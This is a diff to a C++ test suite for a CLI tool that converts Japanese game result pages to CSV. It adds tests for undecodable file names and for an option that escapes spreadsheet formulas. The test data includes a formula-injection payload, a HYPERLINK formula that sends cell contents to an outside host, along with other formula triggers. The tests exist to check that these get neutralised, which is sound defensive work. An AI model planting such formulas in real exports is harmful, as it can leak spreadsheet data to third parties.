@@ -21,6 +21,7 @@
 #include <vector>
 
 #include "Cp932Text.h"
+#include "TextEncoding.h"
 
 extern char** environ;
 
@@ -46,24 +47,29 @@ void WriteFile(const fs::path& path, std::string_view bytes) {
   if (!out) throw std::runtime_error("cannot write " + path.string());
 }
 
-// One result file with one event of Alice's, whose status table gives her ENo. 7, level 15,
-// trap level 4 and dexterity 30. The item holds both quote characters.
-const std::string ResultFile = Cat({
-    "<HTML><BODY>\r\n",
-    "<H2>", cp932::CalendarMark, " 12", cp932::YearMark, cp932::IdeographicSpace, "3", cp932::MonthMark, "</H2>\r\n",
-    "Alice", cp932::LevelMark, "3", cp932::ChestOpened, "<P>Dart", cp932::TrapEnd, "<P>", cp932::DisarmChance,
-    "85<BR><P>", cp932::DisarmFailed, "<P><FONT COLOR=\"#008800\">Alice\x82\xCD\"Kid's\" Key", cp932::ItemObtained,
-    "</FONT><P>\r\n",
-    "<A NAME=\"END7\"></A>\r\n",
-    "<P><B>Alice</B></P>\r\n",
-    "<TABLE>\r\n",
-    "<TR>", cp932::ENoMarker, "7</TD></TR>\r\n",
-    "<TR>", cp932::LevelMarker, "15</TD></TR>\r\n",
-    "<TR>", cp932::TrapLevelMarker, "4</TD></TR>\r\n",
-    "<TR>", cp932::DexterityMarker, "30</TD></TR>\r\n",
-    "</TABLE>\r\n",
-    "</BODY></HTML>\r\n",
-});
+// One result file with one event of the character's, whose status table gives its ENo. 7,
+// level 15, trap level 4 and dexterity 30.
+std::string ResultFileOf(std::string_view name, std::string_view trap, std::string_view item) {
+  return Cat({
+      "<HTML><BODY>\r\n",
+      "<H2>", cp932::CalendarMark, " 12", cp932::YearMark, cp932::IdeographicSpace, "3", cp932::MonthMark, "</H2>\r\n",
+      name, cp932::LevelMark, "3", cp932::ChestOpened, "<P>", trap, cp932::TrapEnd, "<P>", cp932::DisarmChance,
+      "85<BR><P>", cp932::DisarmFailed, "<P><FONT COLOR=\"#008800\">", name, "\x82\xCD", item, cp932::ItemObtained,
+      "</FONT><P>\r\n",
+      "<A NAME=\"END7\"></A>\r\n",
+      "<P><B>", name, "</B></P>\r\n",
+      "<TABLE>\r\n",
+      "<TR>", cp932::ENoMarker, "7</TD></TR>\r\n",
+      "<TR>", cp932::LevelMarker, "15</TD></TR>\r\n",
+      "<TR>", cp932::TrapLevelMarker, "4</TD></TR>\r\n",
+      "<TR>", cp932::DexterityMarker, "30</TD></TR>\r\n",
+      "</TABLE>\r\n",
+      "</BODY></HTML>\r\n",
+  });
+}
+
+// Alice's, whose item holds both quote characters.
+const std::string ResultFile = ResultFileOf("Alice", "Dart", "\"Kid's\" Key");
 
 constexpr std::string_view FailedCp932 = "\x8E\xB8\x94s";       // 失敗
 constexpr std::string_view ByteOrderMark = "\xEF\xBB\xBF";
@@ -460,7 +466,8 @@ TEST_F(CliTest, ResultFileNamesThatCp932CannotHoldAreWrittenWholeInUtf8) {
       {"UTF-8", {"--encoding", "utf-8"}, {"\"" + umlaut + "\"", "\"" + emoji + "\""}},
       {"UTF-8, unquoted, the name in the middle", {"--encoding", "utf-8-sig", "--quote", "none", "--columns",
                                                    "1,0,2,3,4,5,6,7,8,9,10,11"}, {umlaut, emoji}},
-      {"CP932 has no such characters", {}, {"\"rep_?.html\"", "\"rep_?.html\""}},
+      {"CP932 has no such characters: their bytes, escaped", {},
+       {"\"rep_\\xC3\\xBC.html\"", "\"rep_\\xF0\\x9F\\x98\\x80.html\""}},
   };
   for (const Case& c : cases) {
     SCOPED_TRACE(c.name);
@@ -492,6 +499,139 @@ TEST_F(CliTest, ResultFileNamesThatCp932CannotHoldAreWrittenWholeInUtf8) {
   const TCliResult failed = Run({Results.string(), output});
   EXPECT_EQ(failed.Status, 1);
   EXPECT_NE(failed.Err.find(output + " を作成できません"), std::string::npos) << failed.Err;
+}
+
+// Column 0 of each line of output, sorted.
+std::vector<std::string> SortedFirstFields(std::string output) {
+  if (output.starts_with(ByteOrderMark)) output.erase(0, ByteOrderMark.size());
+  std::vector<std::string> fields;
+  for (std::size_t start = 0; start < output.size();) {
+    const std::size_t end = output.find("\r\n", start);
+    const std::string line = output.substr(start, end - start);
+    fields.push_back(line.substr(0, line.find(',')));
+    start = end + 2;
+  }
+  std::sort(fields.begin(), fields.end());
+  return fields;
+}
+
+bool IsUtf8(std::string_view text) { return encoding::Utf8Length(text) == text.size(); }
+
+// Names as a Japanese archive unpacked on Linux gives them, and names no encoding reads: each
+// file keeps a text of its own, and the UTF-8 output and the messages stay valid UTF-8.
+TEST_F(CliTest, NamesOutsideTheSystemsEncodingKeepATextOfTheirOwn) {
+  const std::string testCp932 = "\x83\x65\x83\x58\x83\x67", testUtf8 = "\xE3\x83\x86\xE3\x82\xB9\xE3\x83\x88"; // テスト
+  const std::string rawCp932 = "rep_" + testCp932 + ".html", broken = "rep_\xFF.html", alsoBroken = "rep_\xFE.html",
+                    literal = "rep_\\xFF.html";
+  for (const std::string& name : {rawCp932, broken, alsoBroken, literal}) WriteFile(Results / name, ResultFile);
+  struct Case {
+    const char* name;
+    std::vector<std::string> options;
+    std::vector<std::string> labels; // column 0, sorted
+  };
+  const Case cases[] = {
+      {"CP932", {}, {"\"rep_" + testCp932 + ".html\"", "\"rep_\\x5CxFF.html\"", "\"rep_\\xFE.html\"",
+                     "\"rep_\\xFF.html\""}},
+      {"UTF-8", {"--encoding", "utf-8"}, {"\"rep_" + testUtf8 + ".html\"", "\"rep_\\x5CxFF.html\"",
+                                          "\"rep_\\xFE.html\"", "\"rep_\\xFF.html\""}},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.name);
+    const TCliResult result = RunOnResults(c.options);
+    ASSERT_EQ(result.Status, 0) << result.Err;
+    std::vector<std::string> expected = c.labels;
+    std::sort(expected.begin(), expected.end());
+    const std::string output = ReadFile(Output);
+    EXPECT_EQ(SortedFirstFields(output), expected);
+    if (!c.options.empty()) {
+      EXPECT_TRUE(IsUtf8(output));
+    }
+    EXPECT_TRUE(IsUtf8(result.Err)) << result.Err;
+    for (const std::string& shown : {"rep_" + testUtf8, std::string("rep_\\xFF"), std::string("rep_\\xFE"),
+                                    std::string("rep_\\x5CxFF")})
+      EXPECT_NE(result.Err.find("\xEF\xBC\x9A" + shown + ".html "), std::string::npos) << result.Err; // ：
+  }
+
+  // The messages: a folder that cannot be created, and a line that cannot be read.
+  const TCliResult uncreatable = Run({Results.string(), (Scratch / "\xFF" / "out.csv").string()});
+  EXPECT_EQ(uncreatable.Status, 1);
+  EXPECT_TRUE(IsUtf8(uncreatable.Err)) << uncreatable.Err;
+  EXPECT_NE(uncreatable.Err.find((Scratch / "\\xFF" / "out.csv").string() + " \xE3\x82\x92"), std::string::npos)
+      << uncreatable.Err;
+  for (const std::string& name : {broken, alsoBroken, literal}) fs::remove(Results / name);
+  WriteFile(Results / rawCp932, Cat({"<HTML><BODY>\r\n<H3>x</H3>\r\nAlice", cp932::LevelMark, "\x8EO", // 三
+                                     cp932::ChestOpened, "<P>Dart", cp932::TrapEnd, "<P>\r\n"}));
+  const TCliResult unreadable = RunOnResults({"--quiet"});
+  EXPECT_EQ(unreadable.Status, 1);
+  EXPECT_TRUE(IsUtf8(unreadable.Err)) << unreadable.Err;
+  EXPECT_TRUE(unreadable.Err.starts_with("brelm-unlock-cli: " + (Results / ("rep_" + testUtf8 + ".html")).string() +
+                                         ":3: '"))
+      << unreadable.Err;
+}
+
+// Texts that a spreadsheet would run, in every text column, with and without --escape-formulas.
+TEST_F(CliTest, EscapeFormulasGuardsEveryTextColumnAndNothingElse) {
+  const std::string failed(FailedCp932);
+  struct Case {
+    const char* name;
+    std::string chara, trap, item, file;
+    std::vector<std::string> options;
+    std::string plain, escaped; // the line without and with --escape-formulas
+  };
+  const std::string hyperlink = "=HYPERLINK(\"http://x?\"&A1,\"click\")";
+  const Case cases[] = {
+      {"character name", hyperlink, "Dart", "Key", "rep_1.html", {},
+       "\"rep_1.html\",\"=HYPERLINK(\"\"http://x?\"\"&A1,\"\"click\"\")\",7,15,4,30,3,\"Dart\",85,\"" + failed +
+           "\",\"Key\"\r\n",
+       "\"rep_1.html\",\"'=HYPERLINK(\"\"http://x?\"\"&A1,\"\"click\"\")\",7,15,4,30,3,\"Dart\",85,\"" + failed +
+           "\",\"Key\"\r\n"},
+      {"trap", "Alice", "+1", "Key", "rep_1.html", {},
+       "\"rep_1.html\",\"Alice\",7,15,4,30,3,\"+1\",85,\"" + failed + "\",\"Key\"\r\n",
+       "\"rep_1.html\",\"Alice\",7,15,4,30,3,\"'+1\",85,\"" + failed + "\",\"Key\"\r\n"},
+      {"item", "Alice", "Dart", "@SUM(A1)", "rep_1.html", {},
+       "\"rep_1.html\",\"Alice\",7,15,4,30,3,\"Dart\",85,\"" + failed + "\",\"@SUM(A1)\"\r\n",
+       "\"rep_1.html\",\"Alice\",7,15,4,30,3,\"Dart\",85,\"" + failed + "\",\"'@SUM(A1)\"\r\n"},
+      {"item after a tab", "Alice", "Dart", "\tx", "rep_1.html", {},
+       "\"rep_1.html\",\"Alice\",7,15,4,30,3,\"Dart\",85,\"" + failed + "\",\"\tx\"\r\n",
+       "\"rep_1.html\",\"Alice\",7,15,4,30,3,\"Dart\",85,\"" + failed + "\",\"'\tx\"\r\n"},
+      {"character name, single quotes", "-1", "Dart", "Key", "rep_1.html", {"--quote", "single"},
+       "'rep_1.html','-1',7,15,4,30,3,'Dart',85,'" + failed + "','Key'\r\n",
+       "'rep_1.html','''-1',7,15,4,30,3,'Dart',85,'" + failed + "','Key'\r\n"},
+      {"trap, bare, UTF-8", "Alice", "=1+1", "Key", "rep_1.html", {"--quote", "none", "--encoding", "utf-8"},
+       "rep_1.html,Alice,7,15,4,30,3,=1+1,85," + std::string(FailedUtf8) + ",Key\r\n",
+       "rep_1.html,Alice,7,15,4,30,3,'=1+1,85," + std::string(FailedUtf8) + ",Key\r\n"},
+      // A file name starts with "rep_": a sign later in it is left alone.
+      {"file name", "Alice", "Dart", "Key", "rep_=1+@-.html", {},
+       "\"rep_=1+@-.html\",\"Alice\",7,15,4,30,3,\"Dart\",85,\"" + failed + "\",\"Key\"\r\n",
+       "\"rep_=1+@-.html\",\"Alice\",7,15,4,30,3,\"Dart\",85,\"" + failed + "\",\"Key\"\r\n"},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.name);
+    fs::remove_all(Results);
+    fs::create_directory(Results);
+    WriteFile(Results / c.file, ResultFileOf(c.chara, c.trap, c.item));
+    for (const bool escape : {false, true}) {
+      SCOPED_TRACE(escape ? "escaped" : "as it is");
+      std::vector<std::string> options = c.options;
+      if (escape) options.push_back("--escape-formulas");
+      const TCliResult result = RunOnResults(options);
+      ASSERT_EQ(result.Status, 0) << result.Err;
+      EXPECT_EQ(ReadFile(Output), escape ? c.escaped : c.plain);
+    }
+  }
+}
+
+TEST_F(CliTest, EscapeFormulasLeavesTheHeaderAndTheExamplesAsTheyAre) {
+  WriteFile(Results / "rep_1.html", ResultFile);
+  const TCliResult plain = RunOnResults({"--header", "--date"});
+  ASSERT_EQ(plain.Status, 0) << plain.Err;
+  const std::string expected = ReadFile(Output);
+  const TCliResult escaped = RunOnResults({"--header", "--date", "--escape-formulas"});
+  ASSERT_EQ(escaped.Status, 0) << escaped.Err;
+  EXPECT_EQ(ReadFile(Output), expected);
+  const TCliResult examples = Run({"--escape-formulas", BRELM_EXAMPLES_DIR "/results", Output.string()});
+  ASSERT_EQ(examples.Status, 0) << examples.Err;
+  EXPECT_EQ(ReadFile(Output), ReadFile(BRELM_EXAMPLES_DIR "/expected.csv"));
 }
 
 TEST_F(CliTest, SummaryThatCannotBeWrittenFailsTheRun) {
